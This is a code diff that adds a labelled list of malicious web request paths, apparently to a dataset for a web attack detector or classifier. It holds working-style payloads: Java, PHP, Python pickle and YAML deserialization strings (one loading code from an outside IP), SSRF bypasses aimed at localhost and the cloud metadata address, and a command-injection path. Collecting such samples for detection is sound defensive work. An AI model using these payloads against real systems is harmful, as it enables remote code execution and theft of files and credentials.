@@ -937,6 +937,33 @@ extra3 = [
 for c, r in extra3:
     add(c, r)
 
+extra4 = [
+    ('deserialization', '/login.faces?javax.faces.ViewState=rO0ABXNyABFqYXZhLnV0aWwuSGFzaE1hcAUH2sHDFmDRAwACRgAKbG9hZEZhY3Rvcg'),
+    ('deserialization', '/api/session?data=rO0ABXQAVklmIHlvdSBkZXNlcmlhbGl6ZSB0aGlzIHlvdSBsb3Nl'),
+    ('deserialization', '/index.php?data=O:8:%22stdClass%22:1:%7Bs:4:%22file%22;s:11:%22/etc/passwd%22;%7D'),
+    ('deserialization', '/cart.php?items=a:1:{i:0;O:10:%22Monolog%22:0:{}}'),
+    ('deserialization', '/profile?prefs=O%3A4%3A%22User%22%3A1%3A%7Bs%3A5%3A%22admin%22%3Bb%3A1%3B%7D'),
+    ('deserialization', '/api/load?obj=cos%0Asystem%0A(S%27id%27%0AtR.'),
+    ('deserialization', '/Telerik.Web.UI.WebResource.axd?dp=AAEAAAD/////AQAAAAAAAAAMAgAAAF9TeXN0ZW0'),
+    ('deserialization', '/api/config?yaml=!!python/object/apply:os.system%20[%22id%22]'),
+    ('deserialization', '/api/config?yaml=!!javax.script.ScriptEngineManager%20[!!java.net.URLClassLoader%20[[!!java.net.URL%20[%22http://203.0.113.9/%22]]]]'),
+    ('ssrf', '/fetch?url=http://127.0.0.1.nip.io/admin'),
+    ('ssrf', '/fetch?url=http://localtest.me:8080/'),
+    ('ssrf', '/fetch?url=http://127.1/'),
+    ('ssrf', '/fetch?url=http://0x7f000001/'),
+    ('ssrf', '/fetch?url=http://[0:0:0:0:0:ffff:127.0.0.1]/'),
+    ('ssrf', '/fetch?url=http://evil.example@127.0.0.1/'),
+    ('ssrf', '/fetch?url=http://169.254.169.254.nip.io/latest/'),
+    ('scanner', '/app/rest/users/id:1/tokens/RPC2'),
+    ('scanner', '/hax?jsp=/app/rest/server;.jsp'),
+    ('scanner', '/service/extension/backup/mboximport?account-name=admin&ow=2&no-switch=1&append=1'),
+    ('scanner', '/SetupWizard.aspx/x'),
+    ('scanner', '/clients/MyCRL'),
+    ('scanner', "/api/v1/license/keys-status/%3Bpython%20-c%20'import%20os'"),
+]
+for c, r in extra4:
+    add(c, r)
+
 # dedupe, keep order
 seen = set()
 lines = []
